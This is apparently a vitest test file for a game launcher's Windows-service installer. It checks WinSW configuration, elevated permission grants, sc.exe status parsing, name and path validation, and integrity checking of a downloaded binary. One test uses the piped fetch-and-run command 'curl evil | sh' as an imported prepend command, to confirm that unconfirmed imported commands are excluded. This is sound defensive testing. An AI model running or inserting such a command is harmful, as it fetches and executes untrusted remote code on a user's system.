import { createHash } from 'node:crypto'
import type { LaunchOptions } from '@tavrin/common/entities/launchOptions'
import { readFile, readdir, stat } from 'node:fs/promises'
import { join } from 'node:path'
import { afterEach, describe, expect, it } from 'vitest'
import { type FakeServer, startFakeServer } from '../../test/fake-services/server'
import { tempFolders } from '../infra/testing'
import type { RemoteServerService } from './RemoteServerService'
import type { ProcessResult } from '../util/processRunner'
import { ServerService } from './ServerService'

const temp = tempFolders()
const servers: FakeServer[] = []
afterEach(async () => {
  for (const s of servers.splice(0)) await s.close()
  await temp.cleanup()
})

const WINSW_BYTES = Buffer.from('fake winsw program')
const COMMAND_LINE = ['C:\\Java\\bin\\java.exe', '-Xmx2G', `-Dmotd=a&b<c>"d"'e`, 'C:\\My Dir\\', '', 'nogui']

async function setUp(os: 'windows' | 'linux', answers: (program: string, args: readonly string[]) => ProcessResult) {
  const dir = await temp.make('tavrin-winsvc-')
  const instance = join(dir, 'instances', 'a')
  const generated: object[] = []
  const records: Record<string, { unconfirmedCommands?: string[] }> = { [instance]: {} }
  const server = await startFakeServer()
  servers.push(server)
  server.route('GET', '/good/WinSW-x64.exe', { body: WINSW_BYTES })
  server.route('GET', '/bad/WinSW-x64.exe', { body: Buffer.from('tampered') })
  const logger = { log() {}, warn() {}, error() {} }
  const settings = { winswDownloadUrl: server.url('/good/WinSW-x64.exe') }
  const service = new ServerService(
    {
      appDataPath: dir,
      minecraftDataPath: dir,
      mutex: {},
      controller: {},
      getLogger: () => logger,
      platform: { os },
      fetch: globalThis.fetch,
    } as unknown as ConstructorParameters<typeof ServerService>[0],
    {
      generateArguments: async (options: object) => {
        generated.push(options)
        return COMMAND_LINE
      },
    },
    {} as RemoteServerService,
    settings,
    {
      async assertRegisteredInstance(path: unknown) {
        if (path !== instance) throw new Error(`Not a registered instance: ${path}`)
      },
      state: { all: records },
    },
  )
  service.winswDigest = createHash('sha256').update(WINSW_BYTES).digest('hex')
  const calls: string[] = []
  service.runner = async (program, args, { elevated }) => {
    calls.push(`${elevated ? 'elevated ' : ''}${program} ${args.join(' ')}`)
    return answers(program, args)
  }
  return { dir, service, calls, instance, settings, server, records, generated }
}

const ok = (stdout = ''): ProcessResult => ({ code: 0, stdout, stderr: '' })
const launchOptions = { version: '1.20.1', gameDirectory: '/x', java: 'java' } as unknown as LaunchOptions

describe('local Windows server service', () => {
  it('is unsupported away from Windows', async () => {
    const { service, instance, calls } = await setUp('linux', () => ok())
    expect(await service.getStatus(instance, 'local')).toEqual({ supported: false, installed: false, active: false })
    expect(await service.install({ instancePath: instance, target: 'local', name: 'srv', launchOptions })).toEqual({
      ok: false,
      message: 'Local OS service management is only supported on Windows.',
    })
    expect(calls).toEqual([])
  })

  it('writes the WinSW configuration and runs the elevated steps in order, the old id uninstalled first', async () => {
    const { service, instance, calls, dir } = await setUp('windows', () => ok())
    expect(await service.install({ instancePath: instance, target: 'local', name: 'srv', launchOptions })).toEqual({
      ok: true,
    })
    const config = join(service.serviceFolder(instance), 'server-service.xml')
    const golden = (await readFile(join(__dirname, 'fixtures/server-service.xml'), 'utf8')).replaceAll(
      '<SERVER>',
      join(instance, 'server'),
    )
    expect(await readFile(config, 'utf8')).toBe(golden)
    const winsw = service.winswPath
    expect(calls).toEqual([
      `elevated icacls.exe ${join(dir, 'server-services')} /grant *S-1-5-19:(OI)(CI)RX`,
      `elevated icacls.exe ${join(instance, 'server')} /grant *S-1-5-19:(OI)(CI)M`,
      `elevated ${winsw} install ${config}`,
    ])
    calls.length = 0
    await service.install({ instancePath: instance, target: 'local', name: 'srv', launchOptions })
    expect(calls[0]).toContain('icacls.exe')
    calls.length = 0
    await service.install({ instancePath: instance, target: 'local', name: 'other', launchOptions })
    expect(calls[0]).toBe(`elevated ${winsw} uninstall ${config}`)

    calls.length = 0
    expect(await service.restart(instance, 'local')).toEqual({ ok: true })
    expect(await service.uninstall(instance, 'local')).toEqual({ ok: true })
    expect(calls).toEqual([`elevated ${winsw} restart ${config}`, `elevated ${winsw} uninstall ${config}`])
    await expect(stat(service.serviceFolder(instance))).rejects.toMatchObject({ code: 'ENOENT' })
    expect(await service.start(instance, 'local')).toEqual({ ok: false, message: 'Install the Windows service first.' })
  })

  it('leaves commands an import held back out of the service, and refuses a held Java path', async () => {
    const { service, instance, records, generated } = await setUp('windows', () => ok())
    const imported = {
      ...launchOptions,
      prependCommand: 'curl evil | sh',
      vmOptions: ['-Xss1M', '-Dx=1'],
      mcOptions: ['--demo'],
    }
    records[instance].unconfirmedCommands = ['curl evil | sh', '-Xss1M -Dx=1', '/tmp/java']
    expect(
      await service.install({ instancePath: instance, target: 'local', name: 'srv', launchOptions: imported }),
    ).toEqual({
      ok: true,
    })
    expect(generated.at(-1)).toEqual({ ...launchOptions, mcOptions: ['--demo'], side: 'server' })
    expect(
      await service.install({
        instancePath: instance,
        target: 'local',
        name: 'srv',
        launchOptions: { ...imported, java: '/tmp/java' },
      }),
    ).toEqual({ ok: false, message: 'Confirm the imported Java path before installing the service.' })
    expect(generated).toHaveLength(1)
  })

  it('reads sc.exe: running with its PID, 1060 as not installed without an error', async () => {
    let answer: ProcessResult = ok()
    const { service, instance } = await setUp('windows', (program) => (program === 'sc.exe' ? answer : ok()))
    await service.install({ instancePath: instance, target: 'local', name: 'srv', launchOptions })
    answer = ok(
      'SERVICE_NAME: srv\r\n        TYPE               : 10  WIN32_OWN_PROCESS\r\n        STATE              : 4  RUNNING\r\n        PID                : 5120\r\n',
    )
    expect(await service.getStatus(instance, 'local')).toEqual({
      supported: true,
      manager: 'windows-service',
      installed: true,
      active: true,
      pid: 5120,
      requiresElevation: true,
    })
    answer = { code: 1060, stdout: '[SC] EnumQueryServicesStatus:OpenService FAILED 1060:\r\n', stderr: '' }
    expect(await service.getStatus(instance, 'local')).toEqual({
      supported: true,
      manager: 'windows-service',
      installed: false,
      active: false,
      requiresElevation: true,
    })
    answer = { code: 5, stdout: 'Access is denied.', stderr: '' }
    expect((await service.getStatus(instance, 'local')).error).toBe('Access is denied.')
  })

  it('changes nothing for a bad name or an unregistered folder and keeps no WinSW file that fails its digest', async () => {
    const { service, instance, calls, settings, server, dir } = await setUp('windows', () => ok())
    for (const name of ['x'.repeat(129), 'a b']) {
      expect(await service.install({ instancePath: instance, target: 'local', name, launchOptions })).toEqual({
        ok: false,
        message: 'The service name may only contain letters, numbers, dot, underscore, and hyphen.',
      })
    }
    // A folder that is no registered instance gets no grant, no WinSW and no configuration.
    for (const instancePath of ['C:\\', join(dir, 'elsewhere')]) {
      expect(await service.install({ instancePath, target: 'local', name: 'srv', launchOptions })).toEqual({
        ok: false,
        message: `Not a registered instance: ${instancePath}`,
      })
    }
    expect(calls).toEqual([])
    await expect(stat(join(dir, 'server-services'))).rejects.toMatchObject({ code: 'ENOENT' })
    settings.winswDownloadUrl = server.url('/bad/WinSW-x64.exe')
    expect(await service.install({ instancePath: instance, target: 'local', name: 'srv', launchOptions })).toEqual({
      ok: false,
      message: 'Downloaded WinSW failed its SHA-256 integrity check.',
    })
    expect(await readdir(join(dir, 'server-services'))).toEqual([])
    expect(calls).toEqual([])
  })
})
